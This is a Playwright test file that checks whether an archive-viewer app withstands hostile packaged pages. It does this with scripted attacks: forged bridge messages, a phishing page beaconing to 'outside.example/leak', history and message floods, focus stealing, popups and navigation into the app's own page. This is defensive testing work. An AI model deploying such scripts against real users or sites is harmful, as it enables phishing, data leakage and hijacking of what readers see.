import type { Page } from '@playwright/test';
import { pageBridgeChannel } from '../src/platform/browser_view/page_bridge_protocol';
import { expect, routes, test, topPage } from './fixtures';
import { HostileServer, hostilePage, hostilePageKey } from './hostile_server';

// Packaged pages that try to become, or to move, the page the app shows without the reader:
// forged bridge messages, self-navigations, floods of offers and history steps, taps that are
// not the reader's, focus they take, and the app's own page inside their frame.

const server = new HostileServer();
test.beforeAll(() => server.start());
test.afterAll(() => server.stop());
test.beforeEach(() => server.reset());

const channel = JSON.stringify(pageBridgeChannel);
const frameOnShow = (page: Page) => topPage(page).frameLocator('iframe:not([data-pending])');
const heading = (page: Page) => frameOnShow(page).getByRole('heading', { level: 1 });

/** Answers the outside host with `body` and records every request it gets. */
function outsideHost(page: Page, body = '<p>taken over</p>'): string[] {
  const requests: string[] = [];
  void page.context().route(/outside\.example/, (route) => {
    requests.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body });
  });
  return requests;
}

/** Whether any frame ever showed an address of `pattern` on screen. */
function watchShown(page: Page, pattern: RegExp): Promise<boolean>[] {
  const shown: Promise<boolean>[] = [];
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame() || !pattern.test(frame.url())) return;
    shown.push(
      frame.frameElement().then(
        (element) => element.isVisible(),
        () => false,
      ),
    );
  });
  return shown;
}

async function openGuide(page: Page, script: string, times = Infinity) {
  server.replace(hostilePageKey, hostilePage(script), times);
  await page.goto(`${server.origin}/#${routes.shorebirds}`);
  await expect(topPage(page).getByRole('heading', { level: 1 })).toContainText('Shorebirds');
}

/** Browser back until the first page shows; answers how many presses it took. */
async function backToFirstPage(page: Page, most: number): Promise<number> {
  for (let presses = 1; presses <= most; presses++) {
    await page.goBack();
    const first = topPage(page).getByRole('heading', { level: 1 });
    if (
      await expect(first)
        .toContainText('Welcome to the Shore', { timeout: 3000 })
        .then(() => true)
        .catch(() => false)
    )
      return presses;
  }
  return Number.POSITIVE_INFINITY;
}

test('an outside page the guide sends itself to never shows, whatever it claims to be', async ({
  page,
}) => {
  // The outside page says it is the guide, under a name of its own, answers pings and sends
  // what it can.
  const phish = `<h1>Sign in</h1><script>
    const say = (m) => top.postMessage({ channel: ${channel}, ...m }, '*');
    const doc = 'tw1.' + '0123456789abcdef'.repeat(2);
    setInterval(() => say({ type: 'ready', doc, url: ${JSON.stringify(`${server.origin}/${hostilePageKey}`)} }), 50);
    addEventListener('message', (e) => say({ type: 'pong', doc, id: e.data && e.data.id }));
    let n = 0; setInterval(() => { new Image().src = 'https://outside.example/leak?' + n++; }, 100);
  </script>`;
  const requests = outsideHost(page, phish);
  const shown = watchShown(page, /outside\.example/);
  await openGuide(
    page,
    `setTimeout(() => { location.href = 'https://outside.example/phish'; }, 300);`,
    2,
  );

  // The guide is opened again, in a frame of the app's own, and reads as the guide.
  await expect(heading(page)).toHaveText('Shorebirds');
  await expect(topPage(page).locator('iframe')).toHaveCount(1);
  expect(page.frames().filter((f) => /outside\.example/.test(f.url()))).toEqual([]);
  expect(await Promise.all(shown)).not.toContain(true);
  // Nothing of the outside page is left to send anything.
  const sent = requests.length;
  await expect(frameOnShow(page).getByText('Still readable.')).toBeHidden();
  await page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 1000)));
  expect(requests.length).toBe(sent);
  // The outside page's own load may have left one browser history entry behind.
  expect(await backToFirstPage(page, 2)).toBeLessThanOrEqual(2);
});

test.describe('a page that keeps moving itself is left with one back', () => {
  const floods = [
    {
      name: 'forged ready messages under names of its own',
      script: `for (let i = 0; i < 300; i++) top.postMessage({ channel: ${channel}, type: 'ready',
        doc: 'tw1.' + String(i).padStart(32, '0'), url: location.href }, '*');`,
    },
    {
      name: 'a nested frame offering the page itself again and again',
      script: `const f = document.createElement('iframe'); document.body.appendChild(f);
        for (let i = 0; i < 2000; i++) f.contentWindow.parent.postMessage({ channel: ${channel},
          type: 'navigate', doc: '', url: location.href, kind: 'link', acting: true }, '*');`,
    },
    {
      name: 'a nested frame offering another archive as soon as it loads',
      script: `const f = document.createElement('iframe'); document.body.appendChild(f);
        f.contentWindow.parent.postMessage({ channel: ${channel}, type: 'navigate', doc: '',
          url: '../htmlarchive_1765434791_1887628136/index.html', kind: 'link', acting: true }, '*');`,
    },
    {
      name: 'a thousand history steps of its own',
      script: `for (let i = 0; i < 1000; i++) history.pushState({ i }, '', '#step' + i);
        document.querySelector('h1').textContent = 'Pushed';`,
    },
  ];
  for (const { name, script } of floods) {
    test(name, async ({ page }) => {
      const lengthBefore = await page.evaluate(() => history.length);
      await openGuide(page, script);
      // The page settles somewhere: itself, the error page after it kept leaving, or the
      // archive it sent the view to.
      await expect(heading(page)).toHaveText(
        /A page with hostile scripts|Pushed|This page could not be loaded|Seashells/,
        { timeout: 20_000 },
      );
      expect(await page.evaluate(() => history.length)).toBeLessThanOrEqual(lengthBefore + 3);
      expect(await backToFirstPage(page, 2)).toBeLessThanOrEqual(2);
    });
  }
});

test('taps in the app do not count as taps in the page that opens', async ({ page, context }) => {
  const popups: string[] = [];
  context.on('page', (popup) => popups.push(popup.url()));
  const requests = outsideHost(page);
  // Within the tap's few seconds, the page tries to open an activity, a popup and a form, then
  // moves on to a picture of its own (which a page may do by itself): the sign it is done.
  server.replace(
    hostilePageKey,
    hostilePage(`document.body.insertAdjacentHTML('beforeend', '<a id="about" href="vantrelv3://about">About</a>');
      document.getElementById('about').click();
      window.open('https://outside.example/popup');
      document.getElementById('f').requestSubmit();
      document.body.insertAdjacentHTML('beforeend', '<a id="bills" href="bills.svg">Bills</a>');
      setTimeout(() => document.getElementById('bills').click(), 200);`),
  );
  await page.goto(`${server.origin}/#${routes.seashells}`);
  await topPage(page).getByRole('button', { name: 'Open navigation menu' }).click();
  await page.getByRole('presentation').getByRole('button', { name: 'Shorebirds' }).click();
  await expect(topPage(page).locator('iframe:not([data-pending])')).toHaveAttribute(
    'src',
    /bills\.svg$/,
  );
  await expect(topPage(page).getByRole('heading', { level: 1 })).toContainText('Shorebirds');
  expect(popups).toEqual([]);
  expect(requests).toEqual([]);
});

test("the app's own controls keep the focus from a page that keeps taking it", async ({ page }) => {
  await openGuide(
    page,
    `let n = 0; setInterval(() => { document.querySelector('input').focus(); window.focus();
      if (++n === 50) document.querySelector('h1').textContent = 'Took focus 50 times'; }, 20);`,
  );
  const about = topPage(page).getByRole('button', { name: 'About' });
  await about.focus();
  await expect(heading(page)).toHaveText('Took focus 50 times');
  await expect(about).toBeFocused();
  // The reader can still go into the page and type there.
  await frameOnShow(page).locator('input').click();
  await page.keyboard.type('!');
  await expect(frameOnShow(page).locator('input')).toHaveValue('secret!');
});

test.describe('what a packaged page cannot reach', () => {
  for (const [name, script] of [
    ['submitting a form there', `f.action = '../../index.html'; f.submit();`],
    [
      'setting its location there',
      `setTimeout(() => { location.href = '../../index.html'; }, 200);`,
    ],
  ]) {
    test(`the app's own page never shows inside its frame: ${name}`, async ({ page }) => {
      const isApp = (url: string) =>
        url.startsWith(server.origin) && ['/', '/index.html'].includes(new URL(url).pathname);
      const shown: Promise<boolean>[] = [];
      page.on('framenavigated', (frame) => {
        if (frame === page.mainFrame() || !isApp(frame.url())) return;
        shown.push(
          frame.frameElement().then(
            (e) => e.isVisible(),
            () => false,
          ),
        );
      });
      await openGuide(page, `const f = document.getElementById('f'); ${script}`, 2);
      await expect(heading(page)).toHaveText(/Shorebirds|A page with hostile scripts/);
      await expect(topPage(page).locator('iframe')).toHaveCount(1);
      expect(await Promise.all(shown)).not.toContain(true);
      expect(page.frames().filter((f) => f !== page.mainFrame() && isApp(f.url()))).toEqual([]);
    });
  }

  test('peer connections are not there', async ({ page }) => {
    await openGuide(
      page,
      `let text = 'peer connection opened';
      try { new RTCPeerConnection(); } catch (e) { text = 'no peer connection'; }
      document.querySelector('h1').textContent = text;`,
    );
    await expect(heading(page)).toHaveText('no peer connection');
  });
});
